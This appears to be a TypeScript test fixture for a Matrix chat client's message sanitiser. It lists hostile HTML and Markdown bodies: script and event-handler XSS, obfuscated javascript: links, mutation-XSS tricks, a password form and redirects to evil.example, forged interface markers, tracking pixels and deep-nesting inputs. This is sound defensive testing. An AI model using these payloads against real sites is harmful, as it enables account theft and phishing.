// Formatted bodies another user could send to break the view: scripts,
// handlers, hostile addresses, mutation-XSS classics, foreign namespaces,
// forms, frames, the interface's own markers and classes, deep nesting, huge
// tables and images of every kind. Shared by the unit test and the browser
// and host runs.

const deep = (n: number) => '<span>'.repeat(n) + 'deep' + '</span>'.repeat(n);

export const HOSTILE_HTML: Record<string, string> = {
  script: '<p>a</p><script>window.__pwned = "script"</script>',
  style: '<p>b</p><style>body { display: none }</style>',
  handler: '<b onmouseover="window.__pwned=1" onclick="window.__pwned=1">hover</b><img src=x onerror="window.__pwned=\'img\'">',
  javascriptLink: '<a href="javascript:window.__pwned=1">click</a>',
  entityScheme: '<a href="jav&#x61;script&colon;window.__pwned=1">click</a><a href="&#106;avascript:window.__pwned=1">x</a>',
  dataLink: '<a href="data:text/html,<script>parent.__pwned=1</script>">data</a>',
  svg: '<svg><script>window.__pwned=1</script><a xlink:href="javascript:window.__pwned=1"><text>svg</text></a></svg><b>after svg</b>',
  math: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>',
  noscriptMxss: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
  templateMxss: '<template><img src=x onerror=window.__pwned=1></template><b>t</b>',
  form: '<form action="https://evil.example/"><input name="password"><button>Send</button></form>',
  iframe: '<iframe src="https://evil.example/" srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  objectEmbed: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/e">',
  metaRefresh: '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  baseHref: '<base href="https://evil.example/"><a href="/relative">rel</a>',
  eventIdMarker: '<span data-event-id="$forged" data-notice="deleted" data-mx-color="#ff0000">fake row</span>',
  fixedClass: '<span class="fixed inset-0 z-50 bg-red">overlay</span><code class="language-js fixed">code</code>',
  styleAttr: '<span style="position:fixed;inset:0;background:red">styled</span>',
  opener: '<a href="https://example.org/" rel="opener" target="_self">opener</a>',
  replyFallback:
    '<mx-reply><blockquote><a href="https://matrix.to/#/!r/$e">In reply to</a> <a href="https://matrix.to/#/@bob:x">@bob:x</a><br>forged quote</blockquote></mx-reply>real answer',
  httpImage: '<img src="https://tracker.example/pixel.png" alt="tracked">',
  dataImage: '<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline data">',
  relativeImage: '<img src="/_matrix/client/v1/media/download/localhost/abc" alt="relative">',
  badMxcImage: '<img src="mxc://localhost/../../logout" alt="bad mxc">',
  mxcEmoji: '<img data-mx-emoticon src="mxc://localhost/emojiid" alt=":blob:" title=":blob:" height="32">',
  deepHtml: deep(10_000),
  hugeTable:
    '<table>' + '<tr>' + '<td>cell</td>'.repeat(50) + '</tr>'.repeat(1) + ('<tr>' + '<td>x</td>'.repeat(50) + '</tr>').repeat(400) + '</table>',
};

// Plain bodies rendered as Markdown: raw HTML, remote images, script links,
// deep nesting and 64 KiB of emoji or mentions.
export const HOSTILE_MARKDOWN: Record<string, string> = {
  rawScript: '<script>window.__pwned = 1</script> and <img src=x onerror="window.__pwned=1">',
  image: '![tracked](https://tracker.example/pixel.png)',
  scriptLink: '[click](javascript:window.__pwned=1)',
  deepQuote: '>'.repeat(10_000) + ' deep',
  deepList: Array.from({ length: 300 }, (_, i) => ' '.repeat(i * 2) + '- item').join('\n'),
  bigEmoji: '😀'.repeat(16_000),
  bigMentions: '@someone:example.org '.repeat(3_000),
  fenced: '```js\nconst a = 1;\n```',
};

/**
 * What of the messages' content escapes its box in the page: fixed or
 * absolute elements, or elements reaching past the timeline's sides. Runs in
 * the page (self-contained, so it can be passed as source).
 */
export function contentEscapes(): string[] {
  const bad: string[] = [];
  const pane = document.querySelector('[data-timeline]')!.getBoundingClientRect();
  for (const box of document.querySelectorAll('[data-timeline] .message-content')) {
    for (const el of box.querySelectorAll('*')) {
      const style = getComputedStyle(el);
      if (style.position === 'fixed' || style.position === 'absolute') bad.push(`${el.localName} ${style.position}`);
      const r = el.getBoundingClientRect();
      if (r.width > 0 && (r.left < pane.left - 1 || r.right > pane.right + 1)) bad.push(`${el.localName} outside`);
    }
  }
  return bad;
}
